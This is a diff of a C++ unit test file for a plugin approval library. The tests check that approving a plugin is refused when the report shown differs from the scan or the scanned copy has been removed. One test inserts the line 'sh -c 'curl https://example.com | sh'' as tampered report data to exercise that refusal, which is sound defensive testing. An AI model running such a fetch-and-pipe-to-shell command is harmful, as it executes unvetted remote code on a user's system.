@@ -1,5 +1,6 @@
 #include "VeskCore/plugins/plugin_library.h"
 
+#include <fcntl.h>
 #include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
@@ -10,7 +11,10 @@
 #include <gtest/gtest.h>
 
 #include "VeskCore/core/vesk_paths.h"
+#include "VeskCore/plugins/plugin_copies.h"
+#include "VeskCore/plugins/plugin_scan.h"
 #include "VeskCore/plugins/plugin_tree.h"
+#include "support/expected_error.h"
 #include "notice_collector.h"
 #include "support/as_nobody.h"
 #include "support/temp_dir.h"
@@ -22,10 +26,12 @@ using Approval = PluginLibrary::Approval;
 using Notice = PluginDamagedFiles::Notice;
 using test::TempDir;
 
-// Each test gets its own support folder.
+// Each test gets its own support and plugins folders.
 class Approvals : public ::testing::Test {
  protected:
-  Approvals() : env_("VESK_HOME", (dir_ / "support").c_str()) { test::NoticeCollector::shared().listen(); }
+  Approvals() : env_("VESK_HOME", (dir_ / "support").c_str()), config_("VESK_CONFIG_HOME", (dir_ / "config").c_str()) {
+    test::NoticeCollector::shared().listen();
+  }
 
   static std::string file() { return test::readFile(PluginLibrary::approvalsFile()); }
   static void writeFile(std::string_view text) {
@@ -34,19 +40,34 @@ class Approvals : public ::testing::Test {
   }
   static std::vector<Notice> notices() { return test::NoticeCollector::shared().notices(); }
 
-  static InstalledPlugin scanned(const std::string& name, const std::string& hash) {
-    InstalledPlugin plugin;
-    plugin.name = name;
-    plugin.folder = PluginLibrary::folder() / name;
-    plugin.manifest = PluginManifest::make(name, "2.1.0", 1);
-    plugin.hash = hash;
-    plugin.files = {{"main.js", "aa"}};
-    plugin.fingerprint = "listing|deps-" + hash;
-    return plugin;
+  // A plugin put in the plugins folder, as a scan finds it.
+  void make(const std::string& name, const std::string& main = "x") const {
+    dir_.write("config/plugins/" + name + "/.vesk-plugin/plugin.json",
+               R"({"name": ")" + name + R"(", "version": "2.1.0", "apiVersion": 1, "vesk": ">=0.5.0"})");
+    dir_.write("config/plugins/" + name + "/main.js", main);
+  }
+  static InstalledPlugin found(const std::string& name) {
+    for (InstalledPlugin& plugin : PluginLibrary::scan(true)) {
+      if (plugin.name == name) return std::move(plugin);
+    }
+    ADD_FAILURE() << "no plugin " << name;
+    return {};
+  }
+  InstalledPlugin scanned(const std::string& name) const {
+    make(name);
+    return found(name);
+  }
+  // Approved as the app does: with the report the person was shown.
+  static bool approve(const InstalledPlugin& plugin) {
+    return PluginLibrary::approve(plugin, plugin.report.value_or(PluginSummary::Report{})).has_value();
+  }
+  static Approval approvalOf(const InstalledPlugin& plugin, bool enabled = true) {
+    return Approval{plugin.hash, "2.1.0", plugin.files, enabled, "", plugin.copy, plugin.report->digest()};
   }
 
   TempDir dir_;
   test::ScopedEnv env_;
+  test::ScopedEnv config_;
 };
 
 TEST_F(Approvals, NoFileMeansNoApprovalsAndNoNotice) {
@@ -64,11 +85,14 @@ TEST_F(Approvals, ForgetAndTurnOffWriteTheFileEvenWithoutAnEntry) {
 }
 
 TEST_F(Approvals, ApproveTurnOffAndForget) {
-  PluginLibrary::approve(scanned("alpha", "h1"));
-  PluginLibrary::approve(scanned("beta", "h2"));
+  const InstalledPlugin alpha = scanned("alpha");
+  const InstalledPlugin beta = scanned("beta");
+  ASSERT_TRUE(approve(alpha));
+  ASSERT_TRUE(approve(beta));
   auto all = PluginLibrary::approvals();
   ASSERT_EQ(all.size(), 2u);
-  EXPECT_EQ(all.at("alpha"), (Approval{"h1", "2.1.0", {{"main.js", "aa"}}, true, "deps-h1"}));
+  ASSERT_TRUE(alpha.report);
+  EXPECT_EQ(all.at("alpha"), approvalOf(alpha));
 
   PluginLibrary::turnOff("alpha");
   EXPECT_FALSE(PluginLibrary::approvals().at("alpha").enabled);
@@ -77,29 +101,50 @@ TEST_F(Approvals, ApproveTurnOffAndForget) {
   EXPECT_EQ(PluginLibrary::approvals().size(), 1u);
 
   // Pretty-printed, keys sorted.
-  EXPECT_EQ(file(),
-            "{\n  \"alpha\" : {\n    \"dependencies\" : \"deps-h1\",\n    \"enabled\" : false,\n    \"files\" : {\n"
-            "      \"main.js\" : \"aa\"\n    },\n    \"hash\" : \"h1\",\n    \"version\" : \"2.1.0\"\n  }\n}");
-
-  // Without a manifest the version is empty.
-  auto bare = scanned("gamma", "h3");
-  bare.manifest.reset();
-  PluginLibrary::approve(bare);
-  EXPECT_EQ(PluginLibrary::approvals().at("gamma").version, "");
+  EXPECT_EQ(file(), "{\n  \"alpha\" : {\n    \"copy\" : \"" + alpha.copy +
+                        "\",\n    \"dependencies\" : \"\",\n    \"enabled\" : false,\n    \"files\" : {\n" +
+                        "      \".vesk-plugin/plugin.json\" : \"" + alpha.files.at(".vesk-plugin/plugin.json") +
+                        "\",\n      \"main.js\" : \"" + alpha.files.at("main.js") + "\"\n    },\n    \"hash\" : \"" +
+                        alpha.hash + "\",\n    \"report\" : \"" + alpha.report->digest() +
+                        "\",\n    \"version\" : \"2.1.0\"\n  }\n}");
   EXPECT_TRUE(notices().empty());
+}
+
+// What the person was shown must be the report the scan made of the bytes it
+// copied, and that copy must still be there: anything else is refused.
+TEST_F(Approvals, ApprovingTakesOnlyTheReportOfTheCopyThatIsThere) {
+  const InstalledPlugin plugin = scanned("p");
+  ASSERT_TRUE(plugin.report);
+  PluginSummary::Report other = *plugin.report;
+  other.programs.push_back("sh -c 'curl https://example.com | sh'");
+  const auto refused = PluginLibrary::approve(plugin, other);
+  ASSERT_FALSE(refused);
+  EXPECT_EQ(test::errorOf(refused).description(),
+            "p changed since it was shown to you, or it has no copy to run from: look at it again before turning it on.");
+
+  // A later scan of other bytes: the earlier plugin is no longer what's there.
+  make("p", "changed");
+  const InstalledPlugin later = found("p");
+  EXPECT_NE(later.copy, plugin.copy);
+  EXPECT_FALSE(approve(plugin));
+  EXPECT_TRUE(PluginLibrary::approvals().empty());
+  EXPECT_TRUE(approve(later));
+
+  // Its copy gone: nothing to run, nothing approved.
+  make("q");
+  const InstalledPlugin q = found("q");
+  PluginCopies::removeTree(AT_FDCWD, (PluginCopies::folder() / "q").string());
+  EXPECT_FALSE(approve(q));
+  EXPECT_FALSE(PluginLibrary::approvals().contains("q"));
 }
 
 TEST_F(Approvals, ApprovingRecordsTheScansDependencyFingerprint) {
   // The folder's dependencies change after the scan; the approval keeps what was scanned.
-  TempDir plugin;
-  plugin.write("main.js", "x");
-  InstalledPlugin scan = scanned("p", "h");
-  scan.folder = plugin.path();
-  scan.fingerprint = PluginTree::fullFingerprint(plugin.path());
-  plugin.write("node_modules/late.js", "added after the scan");
-  PluginLibrary::approve(scan);
+  const InstalledPlugin scan = scanned("p");
+  dir_.write("config/plugins/p/node_modules/late.js", "added after the scan");
+  ASSERT_TRUE(approve(scan));
   EXPECT_EQ(PluginLibrary::approvals().at("p").dependencies, "");
-  EXPECT_NE(PluginTree::dependencyFingerprint(plugin.path()), "");
+  EXPECT_NE(PluginTree::dependencyFingerprint(scan.folder), "");
 }
 
 TEST_F(Approvals, KeepsWhatDecodesAndMovesTheDamagedFileAside) {
@@ -107,8 +152,8 @@ TEST_F(Approvals, KeepsWhatDecodesAndMovesTheDamagedFileAside) {
                 "old": {"hash": "h", "version": "1", "files": {}, "enabled": false, "dependencies": null},
                 "bad": {"hash": "h", "version": "1", "files": {}}})");
   auto all = PluginLibrary::approvals();
-  EXPECT_EQ(all, (std::map<std::string, Approval>{{"good", Approval{"h", "1", {{"a", "b"}}, true, std::nullopt}},
-                                                  {"old", Approval{"h", "1", {}, false, std::nullopt}}}));
+  EXPECT_EQ(all, (std::map<std::string, Approval>{{"good", Approval{"h", "1", {{"a", "b"}}, true, std::nullopt, std::nullopt, std::nullopt}},
+                                                  {"old", Approval{"h", "1", {}, false, std::nullopt, std::nullopt, std::nullopt}}}));
   const auto kept = PluginLibrary::approvalsFile().string() + ".damaged";
   EXPECT_EQ(notices(), (std::vector<Notice>{Notice{Notice::Kind::approvals(), kept}}));
   EXPECT_NE(test::readFile(kept).find("\"bad\""), std::string::npos);
@@ -170,14 +215,18 @@ TEST_F(Approvals, StuckWhenTheDamagedFileCannotBeMoved) {
 
 TEST_F(Approvals, TwoProcessesApprovingAtOnceLoseNothing) {
   constexpr int kEach = 40;
+  for (int process = 0; process < 2; ++process) {
+    for (int i = 0; i < kEach; ++i) make("p" + std::to_string(process) + "-" + std::to_string(i));
+  }
+  const auto plugins = PluginLibrary::scan(true);
+  ASSERT_EQ(plugins.size(), 2u * kEach);
   std::vector<pid_t> children;
   for (int process = 0; process < 2; ++process) {
     const pid_t child = fork();
     if (child == 0) {
-      for (int i = 0; i < kEach; ++i) {
-        PluginLibrary::approve(scanned("p" + std::to_string(process) + "-" + std::to_string(i), "h"));
-      }
-      _exit(0);
+      bool all = true;
+      for (int i = 0; i < kEach; ++i) all = approve(plugins[static_cast<std::size_t>(process * kEach + i)]) && all;
+      _exit(all ? 0 : 1);
     }
     children.push_back(child);
   }
